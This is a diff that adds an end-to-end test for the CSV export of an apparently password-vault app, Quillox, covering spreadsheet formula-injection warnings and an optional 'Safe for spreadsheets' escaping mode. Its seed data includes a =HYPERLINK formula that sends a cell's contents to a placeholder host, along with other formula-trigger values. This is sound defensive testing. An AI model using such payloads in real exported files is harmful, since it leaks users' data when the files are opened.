@@ -140,6 +140,59 @@ test.describe('CSV export', () => {
     }
   });
 
+  test('warns that spreadsheets run formulas, writes them exactly by default, and defuses them on request', async ({
+    page,
+  }) => {
+    const dataDir = await makeTempDir();
+    await seedVault(dataDir, [
+      {
+        key: '=HYPERLINK("http://x.invalid/?"&C2)',
+        user: '+ana',
+        password: '-1',
+        isStarred: false,
+      },
+      { key: 'MAIL', user: '@bo', password: '\t=cmd', isStarred: false },
+      { key: 'SHOP', user: 'a=b', password: 'plain-1', isStarred: false },
+    ]);
+    const quillox = await startQuillox({ dataDir });
+    const file = path.join(quillox.downloadsDir, exportName);
+    try {
+      await openQuillox(page, quillox);
+      await openSettings(page);
+      let dialog = await openExportOptions(page);
+      await expect(dialog.getByText(en.exportFormulaWarning)).toBeVisible();
+      const safe = dialog.getByRole('checkbox', { name: 'Safe for spreadsheets' });
+      await expect(safe).not.toBeChecked();
+      await dialog.getByLabel('Include Starred').uncheck();
+      await dialog.getByRole('button', { name: 'Export' }).click();
+      await seeNotice(page, 'Data exported successfully.');
+      expect(await readFile(file, 'utf8')).toBe(
+        'Key,User,Password\r\n"=HYPERLINK(""http://x.invalid/?""&C2)",+ana,-1\r\nMAIL,@bo,\t=cmd\r\nSHOP,a=b,plain-1',
+      );
+
+      dialog = await openExportOptions(page);
+      await dialog.getByRole('checkbox', { name: 'Safe for spreadsheets' }).check();
+      await dialog.getByRole('button', { name: 'Export' }).click();
+      await page
+        .getByRole('dialog', { name: 'File Already Exists' })
+        .getByRole('button', { name: 'Yes' })
+        .click();
+      await seeNotice(page, 'Data exported successfully.');
+      expect(await readFile(file, 'utf8')).toBe(
+        'Key,User,Password\r\n"\'=HYPERLINK(""http://x.invalid/?""&C2)",\'+ana,\'-1\r\nMAIL,\'@bo,\'\t=cmd\r\nSHOP,a=b,plain-1',
+      );
+      // The choice is this file's own: the next export is exact again.
+      dialog = await openExportOptions(page);
+      await expect(
+        dialog.getByRole('checkbox', { name: 'Safe for spreadsheets' }),
+      ).not.toBeChecked();
+      await page.keyboard.press('Escape');
+    } finally {
+      await quillox.stop();
+      await removeFolders(quillox);
+    }
+  });
+
   test('shows the stored options even when asked for before they arrive', async ({ page }) => {
     const quillox = await startQuillox();
     try {
